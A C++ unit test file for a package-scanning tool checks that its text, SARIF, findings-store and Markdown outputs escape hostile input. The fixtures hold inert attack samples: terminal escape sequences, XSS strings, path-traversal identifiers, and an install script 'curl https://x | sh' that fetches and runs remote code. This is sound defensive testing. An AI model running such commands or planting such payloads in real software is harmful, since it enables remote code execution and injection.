/*
 * Tests the output forms on hostile input: escaping in the plain text verdict, SARIF validity and
 * URI encoding, the findings store round trip and the identifiers it refuses, and Markdown code
 * spans in the pull-request comment. Two helpers build a fixed finding and a WARNING verdict at
 * risk 30 to feed these tests.
 */
#include <gtest/gtest.h>

#include "format/diff.h"
#include "format/sarif.h"
#include "format/verdict.h"
#include "report/findings.h"
#include "support/sarif_check.h"
#include "support/temp_dir.h"

namespace quenlatch::format {
namespace {

types::Finding finding(std::string file, std::string rule = "EnvAccess", int64_t severity = 30) {
  return {rule, "accesses environment variables", severity, std::move(file), 2, 5, "x = process.env.A"};
}

Verdict verdict(std::vector<types::Finding> findings, int64_t omitted) {
  report::Report r;
  r.id = "id";
  r.risk = 30;
  r.status = "WARNING";
  r.summary = "accesses environment variables";
  return {r, {std::move(findings), omitted}};
}

TEST(Text, HostileNamesAreEscapedAndOmissionsCounted) {
  // The file name holds an escape sequence and a newline. The expected text shows them as \x1b and
  // \x0a, and the 7 omitted findings as "7 more not shown".
  const std::string text = Text(verdict({finding("a\033[2J\n.js"), finding("b.js")}, 7), false);
  EXPECT_EQ(text,
            "WARNING (Risk: 30): accesses environment variables\n"
            "\n"
            "a\\x1b[2J\\x0a.js:2:5: EnvAccess: accesses environment variables\n"
            "    x = process.env.A\n"
            "\n"
            "b.js:2:5: EnvAccess: accesses environment variables\n"
            "    x = process.env.A\n"
            "\n"
            "2 findings in 2 files, 7 more not shown\n");
  // With no findings, the verdict line is still followed by a zero count.
  EXPECT_EQ(Text(verdict({}, 0), false),
            "WARNING (Risk: 30): accesses environment variables\n\n0 findings in 0 files\n");
  // In colour, the status is wrapped in the yellow escape and the location in the bold escape.
  const std::string coloured = Text(verdict({finding("b.js")}, 0), true);
  EXPECT_NE(coloured.find("\033[33mWARNING\033[0m"), std::string::npos);
  EXPECT_NE(coloured.find("\033[1mb.js:2:5\033[0m"), std::string::npos);
}

TEST(Sarif, ValidWithUnknownRulesAndAwkwardNames) {
  const std::string log =
      Sarif({finding("dir/a b:c?.js"), finding("x.js", "Custom", 10)}, [](json::Writer& w) {
        w.Key("verdict");
        w.String("WARNING");
      });
  EXPECT_EQ(testing::CheckSarif(log), std::vector<std::string>{});
  // A space, ':' and '?' are percent-encoded, while '/' is kept.
  EXPECT_NE(log.find("\"uri\": \"dir/a%20b%3Ac%3F.js\""), std::string::npos);
  // A rule that is not built in still gets a descriptor, taken from its finding.
  EXPECT_NE(log.find("\"id\": \"Custom\""), std::string::npos);
  // The checker does catch a broken log.
  EXPECT_FALSE(testing::CheckSarif("{\"version\": \"2.1.0\", \"runs\": [{\"tool\": {}, \"x\": 1}]}").empty());
}

TEST(FindingsStore, RoundTripAndRefusedIdentifiers) {
  testing::TempDir t;
  // The byte 0xFF is not valid UTF-8, so the store writes it back as U+FFFD, shown as its three
  // bytes.
  const report::Findings saved{{finding("a.js"), finding("b\xff.js")}, 3};
  ASSERT_TRUE((report::SaveFindings(t / "f", "abc", saved)).ok());
  Result<report::Findings> loaded = report::LoadFindings(t / "f", "abc");
  ASSERT_TRUE(loaded) << loaded.error().message();
  EXPECT_EQ(loaded->omitted, 3);
  ASSERT_EQ(loaded->list.size(), 2u);
  EXPECT_EQ(loaded->list[0], saved.list[0]);
  EXPECT_EQ(loaded->list[1].file, "b\xef\xbf\xbd.js");  // stored as valid UTF-8
  // The identifiers that are empty, "." or "..", or that contain a slash, must be refused by both
  // save and load.
  for (const char* id : {"", ".", "..", "../x", "a/b"}) {
    EXPECT_FALSE(report::SaveFindings(t / "f", id, saved).ok()) << id;
    EXPECT_FALSE(report::LoadFindings(t / "f", id)) << id;
  }
  EXPECT_FALSE(report::LoadFindings(t / "f", "missing"));
}

TEST(Markdown, PublisherTextStaysInertInCodeSpans) {
  struct {
    std::string text;
    bool table;
    std::string want;
  } cases[] = {
      {"left-pad", false, "`left-pad`"},
      {"a`b", false, "``a`b``"},
      {"`x``", false, "``` `x`` ```"},  // a fence longer than any run inside, padded at a backtick
      {"<img src=x onerror=alert(1)>", false, "`<img src=x onerror=alert(1)>`"},
      {"[x](https://evil.example)", false, "`[x](https://evil.example)`"},
      {"a|b", true, "`a\\|b`"},  // a pipe would end the table cell
      {"a|b", false, "`a|b`"},
      {"line\n</details>\n<script>", false, "`line\\x0a</details>\\x0a<script>`"},
      {"", false, "` `"},
  };
  // Covers plain text, backtick runs, HTML, link syntax, a pipe inside and outside a table, line
  // breaks and empty text.
  for (const auto& c : cases) EXPECT_EQ(CodeSpan(c.text, c.table), c.want) << c.text;

  // A hostile name in every place the comment shows one.
  PackageChange ch;
  ch.name = "<b>x</b>|`y";
  ch.to = "1.0.0 [z](http://z)";
  ch.installScripts = {{"postinstall", "curl https://x | sh"}};
  ch.dependencies = {"<i>"};
  const std::string md = DiffMarkdown({ch});
  // With no verdict, the row reads NOT CHECKED. The pipe in the name is escaped, and its backtick
  // forces a two-backtick fence.
  EXPECT_NE(md.find("| added | ``<b>x</b>\\|`y`` | `1.0.0 [z](http://z)` | NOT CHECKED | install scripts, 1 new "
                    "dependencies |"),
            std::string::npos)
      << md;
  EXPECT_NE(md.find("- Install script `postinstall`: `curl https://x | sh`"), std::string::npos) << md;
  EXPECT_NE(md.find("- New dependencies: `<i>`"), std::string::npos) << md;

  // The verdict's sentence and a finding's place and excerpt are the
  // publisher's text too.
  ch.verdict.emplace();
  ch.verdict->verdict.report.status = "WARNING";
  ch.verdict->verdict.report.risk = 30;
  ch.verdict->verdict.report.summary = "reads <a href=x>`token`</a>";
  types::Finding f;
  f.rule = "EnvRead";
  f.file = "lib/`x`.js";
  f.line = 3;
  f.excerpt = "const t = `${process.env.TOKEN}` // ![x](http://x)";
  ch.verdict->verdict.findings.list = {f};
  const std::string judged = DiffMarkdown({ch});
  // Backticks in the summary and in the file name force a two-backtick fence around each.
  EXPECT_NE(judged.find("- Verdict: WARNING 30: ``reads <a href=x>`token`</a>``\n"), std::string::npos) << judged;
  EXPECT_NE(judged.find("- `EnvRead` at ``lib/`x`.js:3``: ``const t = `${process.env.TOKEN}` // ![x](http://x)``\n"),
            std::string::npos)
      << judged;
}

}  // namespace
}  // namespace quenlatch::format
